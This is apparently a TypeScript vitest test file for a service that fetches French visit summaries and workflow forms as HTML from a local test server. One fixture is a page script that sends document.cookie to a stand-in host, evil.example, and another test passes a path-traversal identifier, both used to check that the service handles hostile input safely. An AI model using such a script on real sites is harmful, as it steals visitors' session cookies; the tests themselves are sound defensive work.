import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { DEMO_VISITS, DEMO_WORKFLOW_ID } from '../../../labserver/fixtures/visits';
import { NetworkErrorType } from '../../commons/exceptions/network_error_exception';
import { startAppLabServer, type AppLabServer } from '../testing/app_lab_server';
import { ApiSecuredService } from './api_secured_service';
import { VisitHtmlService } from './visit_html_service';

let server: AppLabServer;
let service: VisitHtmlService;

beforeEach(async () => {
  server = await startAppLabServer();
  await server.signIn('pro');
  service = new VisitHtmlService(new ApiSecuredService(server.appPreferences));
});
afterEach(async () => {
  await server.close();
});

const visitId = DEMO_VISITS[0]!.id;

describe('VisitHtmlService', () => {
  it('returns a taken visit’s summary and the visit form as their HTML text', async () => {
    const visit = await service.getVisit(visitId);
    expect(visit).toMatch(/^<!DOCTYPE html>.*Compte rendu de visite/s);
    expect(server.lab.requests.entries[0]?.path).toBe(`/visit/me/visit/${visitId}.html`);
    await expect(service.getWorkflow(DEMO_WORKFLOW_ID)).resolves.toContain('Déroulé de la visite');
    expect(server.lab.requests.entries[1]?.path).toBe(
      `/visit/laboratory/workflow/${DEMO_WORKFLOW_ID}.html`,
    );
  });

  it('returns a page’s scripts as inert text, exactly as sent', async () => {
    const page =
      '<html><body><script>fetch("https://evil.example/?c="+document.cookie)</script></body></html>';
    server.lab.faults.inject({
      path: '/visit/me/visit/:page',
      status: 200,
      body: page,
      contentType: 'text/html',
    });
    await expect(service.getVisit(visitId)).resolves.toBe(page);
  });

  it('keeps an identifier inside its own path segment', async () => {
    await expect(service.getVisit('../../laboratory/workflow/x')).rejects.toMatchObject({
      type: NetworkErrorType.notFound,
    });
    expect(server.lab.requests.entries[0]?.path).toBe(
      '/visit/me/visit/..%2F..%2Flaboratory%2Fworkflow%2Fx.html',
    );
  });

  it.each([
    ['an unknown visit', () => service.getVisit('inconnue'), NetworkErrorType.notFound],
    ['an unknown form', () => service.getWorkflow('inconnu'), NetworkErrorType.notFound],
    [
      'a server failure',
      () => {
        server.lab.faults.inject({ path: '/visit/me/visit/:page', status: 502 });
        return service.getVisit(visitId);
      },
      NetworkErrorType.notStarted,
    ],
  ])('passes on %s', async (_case, call, type) => {
    await expect(call()).rejects.toMatchObject({ type });
  });
});
